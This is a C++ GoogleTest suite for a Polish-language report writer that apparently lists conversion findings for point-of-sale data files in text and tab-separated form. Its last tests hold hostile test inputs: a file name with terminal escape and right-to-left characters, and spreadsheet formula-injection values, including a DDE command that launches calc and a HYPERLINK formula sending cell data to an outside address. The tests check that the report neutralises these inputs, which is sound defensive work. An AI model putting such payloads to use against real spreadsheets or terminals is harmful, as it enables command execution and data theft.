// What a technician reads first in a report: a file's counts and
// collisions before its findings, the findings grouped by kind in source
// order, names in the file's own code page, runs of records as one line,
// quotes that cannot be misread, and a file that could not be read said to
// be that and nothing else. Also that many findings, kept on disk until the
// file's end, come back whole and in order.
#include "case_names.h"
#include "io_error.h"
#include "memory_streams.h"
#include "report/findings.h"
#include "report/writers.h"

#include <gtest/gtest.h>

#include <iconv.h>

#include <cerrno>
#include <cstdint>
#include <functional>
#include <memory>
#include <optional>
#include <string>
#include <string_view>
#include <vector>

namespace {

using report::CodePage;
using report::Finding;
using report::Kind;
using report::RecordRef;
using report::RecordType;

enum class Form { Text, TabSeparated };

// The report of one file, named "f" unless told, into which `feed` puts its
// findings.
std::string reportOf(const std::function<void(report::FindingSink&)>& feed, Form form = Form::Text,
                     std::optional<CodePage> page = std::nullopt, std::string_view fileName = "f")
{
    StringSink out;
    const std::unique_ptr<report::FindingSink> sink
        = form == Form::Text ? report::textReport(out, page) : report::tabSeparatedReport(out, page);
    sink->beginFile(fileName);
    feed(*sink);
    sink->endFile();
    sink->finish();
    return out.text();
}

RecordRef code(std::uint64_t line, std::string_view number, std::string_view name)
{
    return {.type = RecordType::Code, .line = line, .number = number, .name = name};
}

Finding cut(std::uint64_t line, std::string_view name)
{
    return {.kind = Kind::NameCut, .record = code(line, "0000000000000001", name), .source = {}, .target = "x"};
}

std::size_t at(const std::string& text, std::string_view part)
{
    const std::size_t found = text.find(part);
    EXPECT_NE(found, std::string::npos) << "no \"" << part << "\" in\n" << text;
    return found;
}

// Findings come in source order, the collisions last (they are found after
// the pass); the report opens with the counts, collisions first, then
// shows the collisions, then each kind's findings in source order.
TEST(TextReportOrder, CountsThenCollisionsThenEachKindInSourceOrder)
{
    const RecordRef other = code(9, "0000000000000002", "Piwo");
    const std::string text = reportOf([&](report::FindingSink& sink) {
        sink.add(cut(2, "Napoje gazowane i soki"));
        sink.add({.kind = Kind::ShortLine, .record = code(3, "01", "A"), .source = {}, .target = {}, .count = 4});
        sink.add(cut(5, "Woda mineralna gazowana"));
        sink.add({.kind = Kind::CodeNumberCollision,
                  .record = code(8, "0000000000000002", "Piwo"),
                  .source = "000000000002",
                  .target = {},
                  .count = report::kNowhere,
                  .others = std::span(&other, 1)});
    });
    const std::size_t counts = at(text, "  do poprawienia: 4\n    kolizja numerów kodów: 1\n");
    const std::size_t collisions = at(text, "\n  kolizja numerów kodów (1):\n");
    const std::size_t cuts = at(text, "\n  nazwa obcięta do 16 znaków (2):\n");
    const std::size_t shortLines = at(text, "\n  wiersz krótszy");
    EXPECT_LT(counts, collisions);
    EXPECT_LT(collisions, cuts);
    EXPECT_LT(cuts, shortLines);
    EXPECT_LT(at(text, "(wiersz 2)"), at(text, "(wiersz 5)"));
    EXPECT_LT(at(text, "(wiersz 8)"), at(text, "(wiersz 9)"));
}

// The tab-separated form keeps source order, for a spreadsheet to sort.
TEST(TabSeparatedReportOrder, KeepsSourceOrder)
{
    const std::string tsv = reportOf(
        [&](report::FindingSink& sink) {
            sink.add(cut(2, "A"));
            sink.add(
                {.kind = Kind::ShortLine, .record = code(3, "01", "B"), .source = {}, .target = {}, .count = 4});
            sink.add(cut(5, "C"));
        },
        Form::TabSeparated);
    EXPECT_LT(at(tsv, "nazwa_obcieta"), at(tsv, "krotki_wiersz"));
    EXPECT_LT(at(tsv, "krotki_wiersz"), tsv.rfind("nazwa_obcieta"));
}

// Many findings go to a scratch file: they come back all, in order, in
// their groups, in both forms.
TEST(ReportOfManyFindings, ComesBackWholeAndInOrder)
{
    constexpr int kFindings = 30000; // some 4 MB kept
    std::vector<std::string> names;
    names.reserve(kFindings);
    for (int i = 0; i < kFindings; ++i)
        names.push_back("Nazwa dluga numer " + std::to_string(i) + std::string(60, '.'));
    const auto feed = [&](report::FindingSink& sink) {
        for (int i = 0; i < kFindings; ++i) {
            const Kind kind = i % 3 == 0 ? Kind::FieldCut : Kind::NameCut;
            sink.add({.kind = kind,
                      .record = code(static_cast<std::uint64_t>(i) + 1, "01", names[i]),
                      .source = {},
                      .target = {}});
        }
    };
    const std::string text = reportOf(feed);
    std::size_t last = 0;
    for (int i = 1; i < kFindings; i += 3) { // the name cuts, in order, after every field cut
        const std::size_t found = text.find("\"" + names[i] + "\" (wiersz " + std::to_string(i + 1) + ")");
        ASSERT_NE(found, std::string::npos) << i;
        ASSERT_GT(found, last) << i;
        last = found;
    }
    // the last name cut (line 30000) stands before the group of field cuts
    EXPECT_LT(at(text, "(wiersz " + std::to_string(kFindings) + ")"), at(text, "\n  pole obcięte"));

    const std::string tsv = reportOf(feed, Form::TabSeparated);
    last = 0;
    for (int i = 0; i < kFindings; i += 997) {
        const std::size_t found = tsv.find("\t" + names[i] + "\t");
        ASSERT_NE(found, std::string::npos) << i;
        ASSERT_GT(found, last) << i;
        last = found;
    }
}

// Names in each code page: the page is recognised from the names of the
// file (not only those a finding quotes), said in the first lines, and the
// names shown in it.
struct NamesIn {
    const char* what;
    CodePage page;
    std::string maslany; // "Rogal maślany"
    std::string paczek;  // "Pączek"
};

void PrintTo(const NamesIn& n, std::ostream* out) { *out << n.what; }

class NamesInACodePage : public testing::TestWithParam<NamesIn> {};

TEST_P(NamesInACodePage, AreRecognisedAndShownInIt)
{
    const NamesIn& c = GetParam();
    const std::string text = reportOf([&](report::FindingSink& sink) {
        // Every record's name is seen, those that no finding quotes too.
        sink.nameSeen(c.maslany);
        for (int i = 0; i < 3; ++i)
            sink.nameSeen(c.paczek);
        sink.add(cut(4, c.maslany));
    });
    EXPECT_NE(text.find("kodowanie nazw: " + std::string(report::displayName(c.page))
                        + ", rozpoznane po nazwach w pliku\n"),
              std::string::npos)
        << text;
    EXPECT_NE(text.find("\"Rogal maślany\" (wiersz 4)"), std::string::npos) << text;
}

// "Rogal maślany" and "Pączek" as each page writes them.
INSTANTIATE_TEST_SUITE_P(
    Pages, NamesInACodePage,
    testing::Values(NamesIn{"Windows 1250", CodePage::Windows1250, "Rogal ma\x9Clany", "P\xB9\x63zek"},
                    NamesIn{"CP852", CodePage::Cp852, "Rogal ma\x98lany", "P\xA5\x63zek"},
                    NamesIn{"Mazovia", CodePage::Mazovia, "Rogal ma\x9Elany", "P\x86\x63zek"},
                    NamesIn{"ISO 8859 2", CodePage::Iso8859_2, "Rogal ma\xB6lany", "P\xB1\x63zek"}),
    nameOf<NamesIn>);

// Names of ASCII alone tell no page: Windows-1250 is assumed, and said to
// be. A page given is said to be given, and "bajty" shows the bytes.
TEST(CodePageOfAFile, AssumedWhereNothingTellsGivenWhereGiven)
{
    const auto feed = [](report::FindingSink& sink) {
        sink.nameSeen("KAWA");
        sink.add(cut(2, "Bu\xB3ka \"kajzerka\""));
    };
    const std::string assumed = reportOf(feed);
    EXPECT_NE(assumed.find("kodowanie nazw: Windows-1250 (Windows), przyjęte"), std::string::npos) << assumed;
    EXPECT_NE(assumed.find("\"Bułka \\x22kajzerka\\x22\""), std::string::npos) << assumed;

    const std::string bytes = reportOf(feed, Form::Text, CodePage::Bytes);
    EXPECT_NE(bytes.find("kodowanie nazw: bajty bez dekodowania (\\xNN), podane opcją --kodowanie\n"),
              std::string::npos)
        << bytes;
    EXPECT_NE(bytes.find("\"Bu\\xB3ka \\x22kajzerka\\x22\""), std::string::npos) << bytes;

    const std::string tsv = reportOf(feed, Form::TabSeparated, CodePage::Cp852);
    EXPECT_NE(tsv.find("\nkodowanie\tf\tcp852\tpodane\t"), std::string::npos) << tsv;
    // 0xB3 is a box-drawing line in CP852; a tab-separated field is not quoted
    EXPECT_NE(tsv.find("\tBu\xE2\x94\x82ka \"kajzerka\"\t"), std::string::npos) << tsv;
}

// Each file's page is its own: names seen in one file tell nothing of the
// next one's.
TEST(CodePageOfAFile, IsRecognisedFromThatFileAlone)
{
    StringSink out;
    const auto sink = report::textReport(out);
    sink->beginFile("cp852.ctx");
    for (int i = 0; i < 5; ++i)
        sink->nameSeen("P\xA5\x63zek");
    sink->endFile();
    sink->beginFile("ascii.ctx");
    sink->nameSeen("KAWA");
    sink->endFile();
    sink->finish();
    const std::string& text = out.text();
    EXPECT_NE(text.find("Plik: cp852.ctx\n  kodowanie nazw: CP852 (DOS Latin 2), rozpoznane"), std::string::npos)
        << text;
    EXPECT_NE(text.find("Plik: ascii.ctx\n  kodowanie nazw: Windows-1250 (Windows), przyjęte"), std::string::npos)
        << text;
}

// A run of records is one line: from its first record to its last, with
// the records counted from 1 and the bytes from 0, and how many.
TEST(RunOfRecords, IsOneLineFromFirstToLast)
{
    const std::string text = reportOf([](report::FindingSink& sink) {
        sink.add({.kind = Kind::PluAfterBreak,
                  .record = {.type = RecordType::Article,
                             .record = 106,
                             .byte = std::uint64_t{106} * 34,
                             .number = "108",
                             .name = "ROGAL"},
                  .source = {},
                  .target = {},
                  .count = 1753,
                  .last = {.type = RecordType::Article,
                           .record = 1858,
                           .byte = std::uint64_t{1858} * 34,
                           .number = "1860",
                           .name = "PIWO"}});
    });
    EXPECT_NE(text.find("    artykuły od 108 \"ROGAL\" do 1860 \"PIWO\" (rekordy 107–1859, bajty 3604–63172)"),
              std::string::npos)
        << text;
}

// A line read as a record that it is not has no number or name of its own:
// it is named by its line and what it was read as, not as an empty code.
TEST(LineReadAsARecord, IsNamedByItsLineAndWhatItWasReadAs)
{
    const std::string text = reportOf([](report::FindingSink& sink) {
        sink.add({.kind = Kind::EmptyLineAsRecord, .record = code(3, {}, {}), .source = {}, .target = {}});
        sink.add({.kind = Kind::SectionLineAsRecord,
                  .record = {.type = RecordType::Deposit, .line = 9, .number = {}, .name = {}},
                  .source = "[Grupy]",
                  .target = {}});
    });
    EXPECT_NE(text.find("\n    wiersz 3, jako kod\n"), std::string::npos) << text;
    EXPECT_NE(text.find("\n    wiersz 9, jako kaucja: \"[Grupy]\"\n"), std::string::npos) << text;
}

// Fields are named as the format names them, with their columns from 1 (one
// column alone as itself); in the tab-separated form a `;` inside a value
// is escaped, as `;` parts the fields of one finding.
TEST(FieldsOfAFinding, AreNamedWithTheirColumns)
{
    const report::FieldValue fields[]
        = {{.name = "łącze kaucji, pole 9", .column = 83, .width = 3, .value = "01;"},
           {.name = "pole 13", .column = 101, .width = 1, .value = "1"}};
    const auto feed = [&](report::FindingSink& sink) {
        sink.add({.kind = Kind::DroppedFieldData,
                  .record = code(7, "0005901234123457", "Woda"),
                  .source = {},
                  .target = {},
                  .count = report::kNowhere,
                  .others = {},
                  .fields = fields});
    };
    const std::string text = reportOf(feed);
    EXPECT_NE(text.find(": łącze kaucji, pole 9 (kol. 83–85) \"01;\"; pole 13 (kol. 101) \"1\"\n"),
              std::string::npos)
        << text;
    const std::string tsv = reportOf(feed, Form::TabSeparated);
    EXPECT_NE(tsv.find("\tłącze kaucji, pole 9 kol. 83-85: 01\\x3B; pole 13 kol. 101: 1\t"), std::string::npos)
        << tsv;
}

// A source that could not be opened is named with the reason, and nothing
// else is said of it: no code page, no "nothing lost", no finding to act on.
TEST(FileThatCouldNotBeRead, IsSaidToBeThatAndCountsNoFinding)
{
    StringSink out;
    const auto sink = report::textReport(out);
    sink->beginFile("brak.ctx");
    sink->fileFailed(Kind::FileNotOpened, "Błąd otwierania pliku \"brak.ctx\"");
    EXPECT_EQ(sink->toActOn(), 0U);
    sink->beginFile("ucięty.ctx");
    sink->add(cut(2, "Napoje gazowane i soki"));
    sink->fileFailed(Kind::ConversionStopped, "Błąd odczytu");
    sink->finish();
    EXPECT_EQ(sink->toActOn(), 1U);
    const std::string& text = out.text();
    EXPECT_EQ(text.substr(0, text.find("\n\n")),
              "Plik: brak.ctx\n  plik nie dał się otworzyć: Błąd otwierania pliku \"brak.ctx\"");
    EXPECT_NE(
        text.find("  konwersja przerwana błędem pliku: Błąd odczytu\n  do poprawienia w przeczytanej części: 1\n"),
        std::string::npos)
        << text;
    EXPECT_NE(text.find("\nRazem, plików: 2\n  plików nieprzeczytanych z powodu błędu: 2\n  do poprawienia: 1\n"),
              std::string::npos)
        << text;
    EXPECT_EQ(text.find("Nic nie zostało utracone"), std::string::npos) << text;
}

// A file that a failure left open, with no reason told, is said to be cut
// short when the report ends.
TEST(FileThatCouldNotBeRead, LeftOpenIsSaidToBeCutShort)
{
    StringSink out;
    const auto sink = report::textReport(out);
    sink->beginFile("ucięty.ctx");
    sink->add(cut(2, "Napoje gazowane i soki"));
    sink->finish();
    EXPECT_NE(out.text().find("\n  konwersja przerwana błędem pliku\n  do poprawienia w przeczytanej części: 1\n"),
              std::string::npos)
        << out.text();
}

// Lines that belong to no record are placed by their lines alone, the
// finding after a colon.
TEST(LinesOfNoRecord, ArePlacedByTheirLines)
{
    const std::string text = reportOf([](report::FindingSink& sink) {
        sink.add({.kind = Kind::SkippedLines,
                  .record = {.line = 3, .number = {}, .name = {}},
                  .source = "[Koszyk]",
                  .target = {},
                  .count = 7,
                  .others = {},
                  .fields = {},
                  .last = {.line = 9, .number = {}, .name = {}}});
    });
    EXPECT_NE(text.find("\n    wiersze 3–9: wierszy: 7; \"[Koszyk]\"\n"), std::string::npos) << text;
}

// In the tab-separated form too: the reason, and no code page line, as
// nothing of the file was read.
TEST(FileThatCouldNotBeRead, HasNoCodePageLineInTheTabSeparatedForm)
{
    const std::string tsv = reportOf(
        [](report::FindingSink& sink) { sink.fileFailed(Kind::FileNotOpened, "Błąd otwierania pliku"); },
        Form::TabSeparated);
    EXPECT_EQ(tsv.find("\nkodowanie\t"), std::string::npos) << tsv;
    EXPECT_NE(tsv.find("\nznalezisko\tf\tplik_nieotwarty\tblad_pliku\t"), std::string::npos) << tsv;
    EXPECT_NE(tsv.find("\tBłąd otwierania pliku\t"), std::string::npos) << tsv;
}

// A name that would act on a terminal or a reader: ESC and a screen clear,
// the one-character CSI U+009B, U+202E (the rest reads right to left), a
// lone 0x9B byte (no UTF-8) and a backslash; and the name as the report
// shows it. U+202E is put together from two literals, so that no literal
// holds it.
const std::string kRightToLeft = std::string("\xE2\x80") + "\xAE";
const std::string kHostileName = "a\x1B[2J\xC2\x9B"
                                 "31m"
    + kRightToLeft + "gpj.000\x9B\\";
const std::string kHostileShown = R"(a\x1B[2J\xC2\x9B31m\xE2\x80\xAEgpj.000\x9B\x5C)";

// Whether `text` is valid UTF-8, as the C library's converter judges it.
bool isUtf8(const std::string& text)
{
    iconv_t converter = iconv_open("UTF-8", "UTF-8");
    EXPECT_NE(reinterpret_cast<std::intptr_t>(converter), -1);
    std::string copy = text;
    std::string converted(text.size(), '\0');
    char* in = copy.data();
    char* out = converted.data();
    std::size_t inLeft = copy.size();
    std::size_t outLeft = converted.size();
    const std::size_t result = iconv(converter, &in, &inLeft, &out, &outLeft);
    iconv_close(converter);
    return result != static_cast<std::size_t>(-1) && inLeft == 0;
}

// The file's name and the reason of its failure in each line of the report
// that names them: a name that would clear a screen or turn the report
// right to left, or make it invalid UTF-8, is shown escaped, and the reason,
// an IoError's message that names the file as shown already, is not
// escaped again.
class HostileFileName : public testing::TestWithParam<Form> {};

TEST_P(HostileFileName, IsShownEscapedAndTheReportStaysUtf8)
{
    const std::string report = reportOf(
        [](report::FindingSink& sink) {
            sink.add(cut(2, "Napoje gazowane i soki"));
            sink.fileFailed(Kind::ConversionStopped, IoError(EIO, FileOperation::Read, kHostileName).what());
        },
        GetParam(), std::nullopt, kHostileName);
    EXPECT_TRUE(isUtf8(report)) << report;
    for (const std::string& raw : {std::string("\x1B"), std::string("\xC2\x9B"), kRightToLeft})
        EXPECT_EQ(report.find(raw), std::string::npos) << report;
    const std::string reason = "Błąd odczytu pliku \"" + kHostileShown + "\": ";
    if (GetParam() == Form::Text) {
        EXPECT_EQ(report.rfind("Plik: " + kHostileShown + "\n", 0), 0U) << report;
        EXPECT_NE(report.find("  konwersja przerwana błędem pliku: " + reason), std::string::npos) << report;
        return;
    }
    std::size_t lines = 0;
    for (std::size_t at = report.find('\n') + 1; at < report.size(); at = report.find('\n', at) + 1) {
        const std::size_t file = report.find('\t', at) + 1;
        const std::string_view shown(report.data() + file, report.find('\t', file) - file);
        if (shown.empty()) // the totals of all files
            continue;
        EXPECT_EQ(shown, kHostileShown) << report;
        ++lines;
    }
    EXPECT_EQ(lines, 5U) << report; // the code page, two findings, their counts
    EXPECT_NE(report.find("\t" + reason), std::string::npos) << report;
}

INSTANTIATE_TEST_SUITE_P(Forms, HostileFileName, testing::Values(Form::Text, Form::TabSeparated),
                         [](const testing::TestParamInfo<Form>& info) {
                             return info.param == Form::Text ? "Text" : "TabSeparated";
                         });

// The rows of tab-separated text as a spreadsheet splits them, with the
// quote as its text delimiter (the default of LibreOffice's import): a cell
// that starts with a quote is quoted, and runs over tabs and line breaks to
// the quote that is followed by a tab, a line break or the end; "" inside
// it is one quote.
std::vector<std::vector<std::string>> spreadsheetRows(std::string_view tsv)
{
    std::vector<std::vector<std::string>> rows(1);
    std::size_t at = 0;
    while (at < tsv.size()) {
        std::string cell;
        if (tsv[at] == '"') {
            for (++at; at < tsv.size(); ++at) {
                const bool ends = at + 1 == tsv.size() || tsv[at + 1] == '\t' || tsv[at + 1] == '\n';
                if (tsv[at] == '"' && ends) {
                    ++at;
                    break;
                }
                if (tsv[at] == '"' && tsv[at + 1] == '"')
                    ++at;
                cell += tsv[at];
            }
        }
        for (; at < tsv.size() && tsv[at] != '\t' && tsv[at] != '\n'; ++at)
            cell += tsv[at];
        rows.back().push_back(cell);
        if (at < tsv.size() && tsv[at] == '\n' && at + 1 < tsv.size())
            rows.emplace_back();
        ++at;
    }
    return rows;
}

// A value of the source or the user that starts a cell and how the cell
// shows it.
struct Cell {
    const char* what;
    std::string value;
    std::string cell;
};

void PrintTo(const Cell& c, std::ostream* out) { *out << c.what; }

class CellOfTheSource : public testing::TestWithParam<Cell> {};

// A value that a spreadsheet would take for a formula (=, +, -, @) or for
// the start of a quoted field (") is marked as text with an apostrophe; so
// is one that starts with an apostrophe, so that the mark is never taken
// for part of a value. A signed number (a negative price) stays a number,
// and a lone "-" names standard input. Every cell that can start with such
// a value is marked: the file's name, the record's number and name, the
// source's value and the target's, and the reason a file failed. The
// program's own ids and numbers are not.
TEST_P(CellOfTheSource, IsReadAsTheTextItIs)
{
    const Cell& c = GetParam();
    const std::string tsv = reportOf(
        [&](report::FindingSink& sink) {
            sink.add({.kind = Kind::NameCut,
                      .record = code(2, c.value, c.value),
                      .source = c.value,
                      .target = c.value,
                      .count = 4});
            sink.fileFailed(Kind::ConversionStopped, c.value);
        },
        Form::TabSeparated, CodePage::Windows1250, c.value);
    const std::vector<std::vector<std::string>> rows = spreadsheetRows(tsv);
    ASSERT_EQ(rows.size(), 6U) << tsv; // header, code page, 2 findings, 2 counts
    for (const std::vector<std::string>& row : rows)
        ASSERT_EQ(row.size(), 17U) << tsv;
    for (std::size_t i = 1; i < rows.size(); ++i)
        EXPECT_EQ(rows[i][1], c.cell) << tsv;
    const std::vector<std::string>& finding = rows[2];
    EXPECT_EQ(finding[8], c.cell);  // numer
    EXPECT_EQ(finding[9], c.cell);  // nazwa
    EXPECT_EQ(finding[10], c.cell); // zrodlo
    EXPECT_EQ(finding[11], c.cell); // cel
    EXPECT_EQ(finding[12], "4");    // liczba
    EXPECT_EQ(rows[3][10], c.cell); // the reason the file failed
    EXPECT_EQ(rows[5][12], "1");    // a count
}

INSTANTIATE_TEST_SUITE_P(
    Values, CellOfTheSource,
    testing::Values(Cell{"formula", "=1+1", "'=1+1"},
                    Cell{"link that sends data", R"(=HYPERLINK("http://example.com/?"&A1;"kliknij"))",
                         R"('=HYPERLINK("http://example.com/?"&A1;"kliknij"))"},
                    Cell{"command", "=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"},
                    Cell{"plus", "+48 600 100 200", "'+48 600 100 200"}, Cell{"minus", "-5+3", "'-5+3"},
                    Cell{"at", "@SUMA(A1:A9)", "'@SUMA(A1:A9)"},
                    Cell{"leading quote", R"("Kajzerka" maslana)", R"('"Kajzerka" maslana)"},
                    Cell{"lone quote", R"(")", R"('")"}, Cell{"leading apostrophe", "'Ala", "''Ala"},
                    Cell{"quote inside", R"(Bulka "kajzerka")", R"(Bulka "kajzerka")"},
                    Cell{"signs inside", "Coca-Cola 0,5l +1 = 2 @ kasa", "Coca-Cola 0,5l +1 = 2 @ kasa"},
                    Cell{"digits", "0005901234123457", "0005901234123457"},
                    Cell{"negative number", "-500", "-500"}, Cell{"negative decimal", "-5.00", "-5.00"},
                    Cell{"signed decimal comma", "+1,5", "+1,5"}, Cell{"standard input", "-", "-"},
                    Cell{"number and unit", "-5 zl", "'-5 zl"}, Cell{"two points", "-1.2.3", "'-1.2.3"},
                    Cell{"point without digits", "-.5", "'-.5"}, Cell{"lone plus", "+", "'+"}),
    nameOf<Cell>);

} // namespace
